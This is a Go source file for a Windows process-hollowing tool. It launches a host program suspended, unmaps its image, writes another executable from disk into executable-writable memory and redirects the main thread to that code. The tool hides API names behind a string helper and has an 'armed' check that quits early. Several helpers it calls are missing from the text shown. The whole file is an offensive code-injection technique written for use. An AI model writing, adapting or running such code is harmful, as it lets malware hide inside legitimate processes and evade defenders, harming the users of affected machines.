// Hollows a suspended host: unmaps its image, writes another image read
// from disk in its place and moves the main thread to the new entry point.
package main

import (
	"encoding/binary"
	"os"
	"runtime"
	"syscall"
	"unsafe"
)

func main() {
	if len(os.Args) < 3 {
		os.Stderr.WriteString("usage: hollow HOST.exe IMAGE.exe\n")
		os.Exit(2)
	}
	k := load(S("kernel32.dll"))
	nt := load(S("ntdll.dll"))
	create := k.fn(S("CreateProcessW"))
	getCtx := k.fn(S("GetThreadContext"))
	setCtx := k.fn(S("SetThreadContext"))
	readMem := k.fn(S("ReadProcessMemory"))
	alloc := k.fn(S("VirtualAllocEx"))
	write := k.fn(S("WriteProcessMemory"))
	resume := k.fn(S("ResumeThread"))
	unmap := nt.fn(S("NtUnmapViewOfSection"))
	if !armed() {
		return
	}
	img, err := os.ReadFile(os.Args[2])
	if err != nil || len(img) < 0x200 {
		os.Exit(1)
	}
	pe := binary.LittleEndian.Uint32(img[0x3c:])
	opt := img[pe+24:]
	entry := binary.LittleEndian.Uint32(opt[16:])
	sizeImage := binary.LittleEndian.Uint32(opt[56:])
	sizeHeaders := binary.LittleEndian.Uint32(opt[60:])

	var si syscall.StartupInfo
	var pi syscall.ProcessInformation
	si.Cb = uint32(unsafe.Sizeof(si))
	call(create, wstr(os.Args[1]), 0, 0, 0, 0, 0x4, 0, 0, uintptr(unsafe.Pointer(&si)), uintptr(unsafe.Pointer(&pi)))

	// CONTEXT: flags at 0x30 and the first argument register (rcx, then
	// rdx holding the PEB) on amd64; flags at 0 and eax/ebx on 386.
	ctx := make([]byte, 1232+16)
	c := ctx[(16-uintptr(unsafe.Pointer(&ctx[0]))%16)%16:]
	flagsAt, entryAt, pebAt, pebOff := 0x30, 0x80, 0x88, uintptr(16)
	if runtime.GOARCH == "386" {
		flagsAt, entryAt, pebAt, pebOff = 0, 0xb0, 0xa4, 8
	}
	binary.LittleEndian.PutUint32(c[flagsAt:], 0x10000b)
	call(getCtx, uintptr(pi.Thread), uintptr(unsafe.Pointer(&c[0])))
	peb := uintptr(binary.LittleEndian.Uint32(c[pebAt:]))
	if runtime.GOARCH == "amd64" {
		peb = uintptr(binary.LittleEndian.Uint64(c[pebAt:]))
	}
	var base uintptr
	call(readMem, uintptr(pi.Process), peb+pebOff, uintptr(unsafe.Pointer(&base)), unsafe.Sizeof(base), 0)
	call(unmap, uintptr(pi.Process), base)
	at := call(alloc, uintptr(pi.Process), base, uintptr(sizeImage), 0x3000, 0x40)
	call(write, uintptr(pi.Process), at, uintptr(unsafe.Pointer(&img[0])), uintptr(sizeHeaders), 0)
	sections := img[pe+24+uint32(binary.LittleEndian.Uint16(img[pe+20:])):]
	for i := 0; i < int(binary.LittleEndian.Uint16(img[pe+6:])); i++ {
		s := sections[i*40:]
		va, size, raw := binary.LittleEndian.Uint32(s[12:]), binary.LittleEndian.Uint32(s[16:]), binary.LittleEndian.Uint32(s[20:])
		if size > 0 && int(raw+size) <= len(img) {
			call(write, uintptr(pi.Process), at+uintptr(va), uintptr(unsafe.Pointer(&img[raw])), uintptr(size), 0)
		}
	}
	if runtime.GOARCH == "amd64" {
		binary.LittleEndian.PutUint64(c[entryAt:], uint64(at)+uint64(entry))
	} else {
		binary.LittleEndian.PutUint32(c[entryAt:], uint32(at)+entry)
	}
	call(setCtx, uintptr(pi.Thread), uintptr(unsafe.Pointer(&c[0])))
	call(resume, uintptr(pi.Thread))
}
